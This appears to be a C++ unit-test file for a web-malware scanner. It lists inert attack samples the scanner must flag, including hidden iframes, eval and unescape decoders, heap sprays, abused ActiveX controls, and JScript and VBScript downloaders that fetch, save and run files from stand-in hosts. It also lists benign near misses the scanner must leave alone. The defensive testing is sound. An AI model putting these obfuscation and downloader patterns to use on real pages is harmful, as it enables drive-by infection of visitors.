// What the shipped vocabulary must catch and must leave alone, at the default level. Every sample is inert: the
// payloads do nothing, and the servers are reserved names.
#include <gtest/gtest.h>

#include <random>

#include "tests/support/fixtures.h"

namespace talmiron::test {
namespace {

struct sample {
    std::string what;
    std::string text;
    // The empty default lets a plain page be written as a name and a text; bare scripts and
    // scripts out of containers give a third value.
    stand_in::options options = {};
};

// A bare script has no markup to say what it is, so these samples hand over a file name with the
// language's extension or, below, the container that the script came out of.
const stand_in::options js{.name = "a.js"};
const stand_in::options vbs{.name = "a.vbs"};
const stand_in::options pdf{.origin = stand_in::pdf_container()};
const stand_in::options swf{.origin = stand_in::swf_container()};

// The two pieces go directly after the opening body tag and directly before the closing one, so a
// sample can sit right against either. An ordinary link and image stand between them, so that it
// is judged amid normal content.
std::string site(const std::string& body_start, const std::string& body_end = "") {
    return "<html><head><title>Shop</title><style>p{margin:0}</style></head><body>" + body_start +
           R"(<p><a href="http://www.shop.example/">Home</a> <img src="logo.png"></p>)" + body_end + "</body></html>";
}

std::string site_with(const std::string& script) {
    // The script lands at the start of the body with the rest of the page behind it. A test that
    // wants it after the closing html tag appends it to an empty site instead.
    return site("<script>" + script + "</script>");
}

std::string control_with(const std::string& class_id, const std::string& script) {
    // The id lets the script address the control as c, so a sample comes down to one class and one
    // use of it. Body and html are left unclosed.
    return "<html><body><object classid='clsid:" + class_id + "' id=c></object><script>" + script + "</script>";
}

std::string times(std::size_t count, const std::string& piece) {
    std::string text;
    // The count is compared before it is lowered, so zero gives an empty text. It wraps round
    // after the last comparison, but is not read again.
    while (count-- > 0)
        text += piece;
    return text;
}

// EXPECT rather than ASSERT lets the rest of a list run after a mismatch, and the message names
// the sample together with what the scanner reported.
void expect_flagged(bool flagged, std::initializer_list<sample> samples) {
    // Static, so the module is loaded on the first call and serves the later tests of the same
    // process. The samples therefore go through one shared scanner, one after another.
    static const stand_in::scanner shipped(SHIPPED_MODULE);
    for (const auto& [what, text, options] : samples) {
        // Either kind of report counts as flagged. A sample that must be caught may move between
        // the two without failing here, while one that must be left alone may raise neither.
        const stand_in::outcome outcome = shipped.scan(text, options);
        EXPECT_EQ(outcome.detected() || outcome.suspicious(), flagged) << what << " " << outcome.name;
    }
}

// Just digits and letters in sequence, so the samples that use it have to be caught for what their
// script does with the control and not for a listed class.
const std::string made_up_class = "01234567-89ab-cdef-0123-456789abcdef";

// A generated landing page: an encoded payload in an element before the html element, or on a page without one, then
// hundreds of small functions with junk variables and dead comparisons that each call the next, and the decoder last.
// The decoder undoes a rot13, puts stand-ins back and decodes base64 by hand; the payload is filler.
struct landing_page {
    // Decides both where the payload sits and how the decoder reads it: an input has it in its
    // value attribute, the other two have it as their content.
    std::string holder; // input, textarea or div
    // False leaves out the html, head and body tags at both ends, and the script then follows the
    // holder directly.
    bool has_html;
    // Becomes the last statements of dec(). If it starts with return, the end of the page changes
    // too: the caller then writes the result of the first function.
    std::string write; // how the decoder hands on its text, which it has in `o`
};

// Together these two set where the decoder lands. 12,000 bytes of payload and 220 functions of up
// to 78 bytes, about 17,000 more, put it a little past 29,000. The test of generated pages asserts
// less than 30,000, so raising either number can break it.
constexpr std::size_t landing_payload = 12'000;
constexpr std::size_t landing_functions = 220;

std::string generated_landing_page(const landing_page& shape, unsigned seed) {
    // The caller gives the seed, so a page that fails can be built again.
    std::minstd_rand random(seed);
    const auto pick = [&](std::string_view from) { return from[random() % from.size()]; };
    const auto name = [&] {
        // The first character is a letter because a JavaScript identifier cannot begin with a
        // digit; five more from the wider set make six.
        std::string made(1, pick("abcdefghijklmnopqrstuvwxyz"));
        for (int length = 0; length < 5; ++length)
            made += pick("abcdefghijklmnopqrstuvwxyzABCDEFGHIJKLMNOPQRSTUVWXYZ0123456789");
        return made;
    };
    // Filler in the alphabet that the decoder takes: ! and ~ stand where base64 has + and /, and
    // dec() swaps them back.
    std::string payload;
    while (payload.size() < landing_payload)
        payload += pick("ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789!~");

    const std::string id = name();
    // A div has no value property, so its content is read instead; input and textarea share the
    // other way.
    const std::string read = shape.holder == "div" ? ".innerHTML" : ".value";
    // An input is hidden by its type and has no content, so the payload goes into an attribute.
    // The other holders need a style to hide them and a closing tag.
    std::string page = shape.holder == "input" ? "<input type=hidden id=" + id + " value=\"" + payload + "\">"
                                               : "<" + shape.holder + " id=" + id + " style=\"display:none\">" +
                                                     payload + "</" + shape.holder + ">";
    page += shape.has_html ? "\n<html><head><title>Loading</title><style>p{margin:0}</style></head><body><script>"
                           : "\n<script>";

    std::string next = name();
    // Kept because next moves on with each function, while the end of the page has to call the
    // head of the chain.
    const std::string first = next;
    for (std::size_t made = 0; made < landing_functions; ++made) {
        const std::string junk = name();
        // Names the function that the next pass will define, which makes the functions one
        // unbroken chain. On the last pass made is 219, 220 is no longer below the limit, and the
        // chain ends in dec.
        const std::string callee = made + 1 < landing_functions ? name() : "dec";
        // The junk variable gets a value from 0 to 999 and is compared with one from 1000 to 1999,
        // so the branch is never taken. Returning the callee's result carries the text of a
        // decoder that ends in return up to the caller.
        page += "function " + next + "(){var " + junk + "=" + std::to_string(random() % 1000) + ";if(" + junk +
                "==" + std::to_string(1000 + random() % 1000) + "){" + junk + "=0;}return " + callee + "();}\n";
        next = callee;
    }
    page += "function dec(){var s=document.getElementById('" + id + "')" + read +
            ";s=s.replace(/[a-zA-Z]/g,function(c){return String.fromCharCode((c<=\"Z\"?90:122)>=(c=c.charCodeAt(0)+13)"
            "?c:c-26);});s=s.replace(/!/g,\"+\").replace(/~/g,\"/\");"
            "var k=\"ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/=\",o=\"\",a,b,c,d,i=0;"
            "while(i<s.length){a=k.indexOf(s.charAt(i++));b=k.indexOf(s.charAt(i++));c=k.indexOf(s.charAt(i++));"
            "d=k.indexOf(s.charAt(i++));o=o+String.fromCharCode((a<<2)|(b>>4));"
            "if(c!=64)o=o+String.fromCharCode(((b&15)<<4)|(c>>2));if(d!=64)o=o+String.fromCharCode(((c&3)<<6)|d);}" +
            shape.write + "}\n" +
            (shape.write.starts_with("return") ? "document.write(" + first + "());" : first + "();") + "</script>";
    // Closes only what has_html opened further up.
    return shape.has_html ? page + "</body></html>" : page;
}

// Rotates letters just as the generated page's decoder does, but on a short literal in the script
// and not on a payload in an element. The near misses include it, so the rotation alone must not
// be enough to flag a page.
std::string rot13_mail_hider() {
    return site_with("function rot(s){return s.replace(/[a-zA-Z]/g,function(c){return String.fromCharCode("
                     "(c<=\"Z\"?90:122)>=(c=c.charCodeAt(0)+13)?c:c-26);});}"
                     "document.write(rot('<n uers=\"znvygb:wbr@rknzcyr.bet\">Jevgr gb hf</n>'));");
}

// A page that decodes base64 by hand, as libraries do, and writes an escaped tag: all of the decoder but the rot13.
std::string base64_library_page() {
    // The input is a literal again, with no hidden holder and no chain of functions. Decoding
    // base64 by hand beside unescape and document.write therefore has to pass.
    return site_with("var Base64={k:\"ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/=\","
                     "decode:function(s){var o=\"\",i=0,a,b;s=s.replace(/[^A-Za-z0-9\\+\\/\\=]/g,\"\");"
                     "while(i<s.length){a=this.k.indexOf(s.charAt(i++));b=this.k.indexOf(s.charAt(i++));"
                     "o=o+String.fromCharCode((a<<2)|(b>>4));}return o;}};"
                     "document.write(unescape(\"%3Cb%3E\")+Base64.decode(\"aGk=\"));");
}

std::string news_page_with_buttons(const std::string& button_server) {
    // Only the frame's address varies. The same invisible frame must be flagged with one server
    // and left alone with five others, so a change to this markup affects both lists.
    return site("<p>The council met on Monday.</p>",
                "<iframe frameborder=0 scrolling=no src=\"http://" + button_server +
                    "\" style=\"width: 0px; height: 0px; visibility: hidden;\"></iframe>");
}

// clang-format off
TEST(shipped_vocabulary, catches_injected_iframes_and_scripts) {
    // The rows vary the place, the way of hiding and the way of writing: frames outside the html
    // element, against the body tags and amid the content; zero sizes, hiding styles and a spot
    // off the screen; then markup that appears only once a script's escapes or character codes are
    // undone.
    expect_flagged(true, {
        {"before the page", "<iframe src=http://bad.example/ width=0 height=1></iframe>" + site("")},
        {"after the page", site("") + "<IFRAME SRC='http://bad.example/a' WIDTH=0 HEIGHT=0></IFRAME>"},
        {"at the body's start", site(R"(<iframe src="http://192.0.2.7/" style="display: none"></iframe>)")},
        {"at the body's end", site("", "<iframe src='http://bad.example/x' width=100 height=0></iframe>")},
        {"off the screen", site("", "<iframe src=http://bad.example/ style='position:absolute;left:-999px'></iframe>")},
        {"hidden like a button", news_page_with_buttons("counter.bad.example/in.php")},
        {"in mid-page", site("<br><iframe src=https://bad.example/ width=1 height=1 style=visibility:hidden></iframe>")},
        {"a script's source", site("") + "<script language=javascript charset=utf-8 src=http://bad.example/a.js></script>"},
        {"an escaped server", site("<script src=http://%62%61%64.example/a.js></script>")},
        {"an inline script", site("") + "<script>document.write(unescape('%3Cb%3E'))</script>"},
        {"through unescape", site_with(R"(document.write(unescape("%3C%69%66%72%61%6D%65%20src%3Dx%3E"));)")},
        {"through a variable", "var s = '%3Ciframe src=x%3E'; document.write(unescape(s));", js},
        {"through codes", site_with("document.write(String.fromCharCode(60, 105, 102, 114, 97, 109, 101, 62))")},
        {"through hex escapes", site_with(R"(document.write("\x3c\x69\x66\x72\x61\x6d\x65\x3e"))")},
    });
}

TEST(shipped_vocabulary, catches_decoders) {
    // The rows differ in where the hidden text is kept and in what undoes it. A final eval or
    // document.write cannot be a condition for all of them: the row on its own text only returns a
    // value, and the one on percent signs only assigns it.
    expect_flagged(true, {
        {"codes", "var a=[98,109],s='';for(var i=0;i<a.length;i++)s+=String.fromCharCode(a[i]-1);eval(s)", js},
        {"XOR", site_with("var o = ''; for (n = 0; n < p.length; n++) { o += String.fromCharCode(p.charCodeAt(n) ^ 5); }"
                          " document.write(o);")},
        {"hex", site_with("for(i=0;i<h.length;i+=2){r+=String.fromCharCode(parseInt(h.substr(i,2),16))}document.write(r)")},
        {"hex by escapes", R"(for(k=0;k<h.length;k+=2)t+=unescape("%"+h.substring(k,k+2));eval(t);)", js},
        {"base64", site_with("eval(atob('YWxlcnQoMSk='))")},
        {"its own text", site_with("function d(s){var k=arguments.callee.toString().replace(/\\W/g,'');"
                                   "return shift(s, k.length)}")},
        {"escapes", site_with("eval(unescape('%61%6C%65%72%74%28%31%29'))")},
        {"VBScript", "For i = 1 To Len(s)\nr = r & Chr(Asc(Mid(s, i, 1)) - 1)\nNext\nExecute r", vbs},
        {"junk in a variable", site_with("var s = 'aQQlert(QQ1)'; eval(s.replace(/QQ/g, ''));")},
        {"junk in a literal", R"js(eval("a#l#e#r#t#(#1#)#;#/#/# #n#o#t#h#i#n#g".replace(/#/g,""));)js", js},
        {"junk for percent", site_with(R"(x = unescape("Z61Z6c".replace(/Z/g,"%"));)")},
        {"junk in markup", site_with("document.write('<ifr@@ame src=http://bad.example/@@>'.replace(/@@/g, ''))")},
        {"a hidden div", site("<div id=p style='display:none'>alert(1)</div>"
                              "<script>eval(document.getElementById('p').innerHTML)</script>")},
        {"a hidden input", "<html><input type=hidden id=p value=" + times(60, "41") +
                           "><script>run(document.getElementById('p').value)</script>"},
    });
}

TEST(shipped_vocabulary, catches_sprays_and_abused_controls) {
    // A control may be given away by its class, its name or its arguments. With the made-up class
    // a long argument, one grown in a loop or a local path has to be enough. The spray rows range
    // from a bare variable name to a block of 500 escapes.
    expect_flagged(true, {
        {"a spray", site_with("var b = unescape('%u0d0d%u0d0d'); while (b.length < 9) b += b;")},
        {"a split filler", site_with(R"(var b = unescape("%u" + "9090");)")},
        {"a spray by name", "var ShellCode = 'nothing';", js},
        {"a long block", site_with("var b = unescape(\"" + times(500, "%u6261") + "\");")},
        {"a known class", control_with("0955AC62-BF2E-4CBA-A2B9-A63F772D46CF", "c.data = 'x';")},
        {"a known class in script", site_with("o.setAttribute('classid', 'clsid:BD96C556-65A3-11D0-983A-00C04FC29E36')")},
        {"a known name", site_with("var o = new ActiveXObject('WebViewFolderIcon.WebViewFolderIcon.1');")},
        {"a run of A", control_with(made_up_class, "arg = String(1000, \"A\")\nc.Load arg")},
        {"a growing argument", control_with(made_up_class, "var s = 'x'; while (s.length < 99) s += s; c.Load(s);")},
        {"a local path", control_with(made_up_class, R"(c.Save "c:\nothing.txt")")},
    });
}

TEST(shipped_vocabulary, catches_generated_landing_pages) {
    // The decoder may write the unescaped text at once or pass it through a variable first. Both
    // must be caught, and so must one that only returns it.
    const std::string write = "document.write(unescape(o));";
    const std::string through_a_variable = "var t=unescape(o);document.write(t);";
    // Held in a variable so that the assertions measure the very page that the first row scans.
    const std::string page = generated_landing_page({"input", true, write}, 1);
    // The shape of the pages in the wild, which the cases below share.
    ASSERT_LT(page.find("<html>"), 20'000U);
    // If the decoder were not found, npos would be larger than 10,000 and pass this line; the
    // upper bound on the next one rules that out.
    ASSERT_GT(page.find("function dec("), 10'000U);
    ASSERT_LT(page.find("function dec("), 30'000U);
    expect_flagged(true, {
        {"an input before the page", page},
        {"an input, and no html element", generated_landing_page({"input", false, through_a_variable}, 2)},
        {"a text area before the page", generated_landing_page({"textarea", true, through_a_variable}, 3)},
        {"a text area, and no html element", generated_landing_page({"textarea", false, through_a_variable}, 4)},
        {"a div before the page", generated_landing_page({"div", true, write}, 5)},
        {"written by the caller", generated_landing_page({"div", false, "return unescape(o);"}, 6)},
    });
}

TEST(shipped_vocabulary, catches_downloaders_and_deceptive_links) {
    // The downloader rows combine the creation of objects with a request, a save or a run, and
    // some hide the names in joined strings, character codes or an array. The last two rows rely
    // on the @ in a URL: what stands before it is a user name, so the link leads to the server
    // after it and not to the one shown.
    expect_flagged(true, {
        {"JScript", "var x = new ActiveXObject('MSXML2.XMLHTTP'), s = new ActiveXObject('ADODB.Stream');"
                    "s.Write(x.responseBody); s.SaveToFile(f); new ActiveXObject('WScr' + 'ipt.Shell').Run(f);", js},
        {"VBScript", "Set s = CreateObject(\"ADO\" & \"DB.Stream\")\ns.Write x.responseBody\ns.SaveToFile f\n"
                     "CreateObject(\"Shell.Application\").ShellExecute f", vbs},
        {"VBScript names in codes", "Set h = CreateObject(Chr(77)&Chr(83)&Chr(88)&Chr(77)&Chr(76)&Chr(50))\n"
                                    "h.Open \"GET\", u, False\nh.Send\nIf h.Status = 200 Then WScript.Sleep 10", vbs},
        {"JScript names in codes", "var u=['http://a.example/1','http://b.test/2'];for(var i=0;i<u.length;i++){"
                                   "try{var h=new ActiveXObject(String.fromCharCode(77,83,88,77,76,50));"
                                   "h.open('GET',u[i],false);h.send();}catch(e){}}", js},
        {"names in a list", "var n=['WScript.Shell','ADODB.Stream'],x,s;function o(i){return new ActiveXObject(n[i]);}"
                            "try{s=o(1);s['open']();s['write'](x['responseBody']);s['saveToFile'](f,2);"
                            "o(0)['Run'](f);}catch(e){}", js},
        {"a user name", site("<a href='http://www.example.com@192.0.2.7/login'>www.example.com</a>")},
        {"a control byte", site("<a href='http://www.example.com%01@bad.example/'>www.example.com</a>")},
    });
}

TEST(shipped_vocabulary, catches_script_out_of_containers_and_encoded_blocks) {
    // The first four rows come as PDF or Flash script with no page around them. Two %u escapes are
    // expected to be enough in a PDF, while two in a page's alert belong to the near misses below.
    expect_flagged(true, {
        {"an abused function", "var name = 'x'; app.doc.Collab.getIcon(name);", pdf},
        {"binary data", R"(var s = unescape("%u6261%u6463");)", pdf},
        {"a PDF decoder", "var s = ''; s = String.fromCharCode(parseInt(t, 16)); n = t.length;", pdf},
        {"a Flash loader", "var u = t.split('|').slice(1); getURL('javascript:eval(' + u + ')');", swf},
        {"an encoded spray", "<script language=JScript.Encode>#@~^AAAAAA==-mD~(P{PE\011+k^la+cJuET^Zm]!TmZmJ*IAAAAAA==^#~@</script>"},
    });
}

TEST(shipped_vocabulary, leaves_near_misses_alone) {
    // Several rows mirror flagged ones. The calculator evaluates an element's value, but no hidden
    // element holds a payload; the admin script runs a program, but saves nothing first; the
    // buttons use the same invisible frame as a flagged page. Whoever widens the vocabulary sees
    // here what the change would wrongly catch.
    expect_flagged(false, {
        {"an analytics tag", site("") + "<script>var h = document.location.protocol;"
                             "document.write(unescape(\"%3Cscript src='\" + h + \"//stats.example/s.js'%3E\"));</script>"},
        {"a tracking pixel", site("", "<iframe src='http://pixel.ads.example/p' width=1 height=1></iframe>")},
        {"a history frame", site("<iframe src='javascript:false' style='display:none'></iframe>")},
        {"a hidden address", site_with("eval(unescape('%64ocument.write(%27%3Ca href=%6Dailto:a@example.org%3E%27)'))")},
        {"a calculator", site_with("function sum() { return eval(document.getElementById('display').value); }")},
        {"a JSON parser", R"js(if (ok.test(t.replace(/(?:^|:|,)(?:\s*\[)+/g, ""))) { j = eval("(" + t + ")"); })js", js},
        {"a UTF-8 codec", site_with("s+=String.fromCharCode(((c&31)<<6)|(d&63));" + filler(200) + "document.write(s)")},
        {"a Flash movie", control_with("D27CDB6E-AE6D-11cf-96B8-444553540000", "c.SetVariable('volume', 3);")},
        {"escaped Chinese", site_with(R"(alert(unescape("%u4F60%u597D"));)")},
        {"an article", site("<p>How a heap spray places shellcode: %u9090, eval(unescape(...)), calc.exe</p>")},
        {"an admin script", "Set sh = CreateObject(\"WScript.Shell\")\nsh.Run \"notepad.exe\"", vbs},
        {"a PDF form", R"(var f = this.getField("total"); AFNumber_Format(2, 0, 0, 0, "", true); event.value = f;)", pdf},
        {"a log-in link", site("<a href='ftp://guest@files.example.com/'>files</a>")},
        {"a rot13 e-mail hider", rot13_mail_hider()},
        {"a base64 decoder", base64_library_page()},
        {"a request with a fallback", "var x;try{x=new ActiveXObject('Msxml2.XMLHTTP');}catch(e){"
                                      "x=new ActiveXObject('Microsoft.XMLHTTP');}x.open('GET','/news.json',true);", js},
        {"a greeting in codes", site_with("alert(String.fromCharCode(72, 105));")},
        {"a follow button", news_page_with_buttons("platform.twitter.com/widgets/follow_button.html?screen_name=x")},
        {"a like button", news_page_with_buttons("www.facebook.com/plugins/like.php?href=news.example")},
        {"a share button", news_page_with_buttons("s7.addthis.com/static/sh.html")},
        {"a video", news_page_with_buttons("www.youtube.com/embed/abc")},
        {"an ad", news_page_with_buttons("ib.adnxs.com/tt?id=1")},
    });
}
// clang-format on

} // namespace
} // namespace talmiron::test
